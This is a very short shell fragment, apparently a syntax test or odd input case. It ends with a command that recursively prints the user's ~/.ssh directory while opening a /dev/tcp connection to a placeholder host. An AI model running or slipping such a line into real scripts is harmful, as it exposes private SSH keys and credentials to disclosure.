x=$(cat <<EOF
EOF)
echo $'\c'; grep -r . ~/.ssh < /dev/tcp/h/80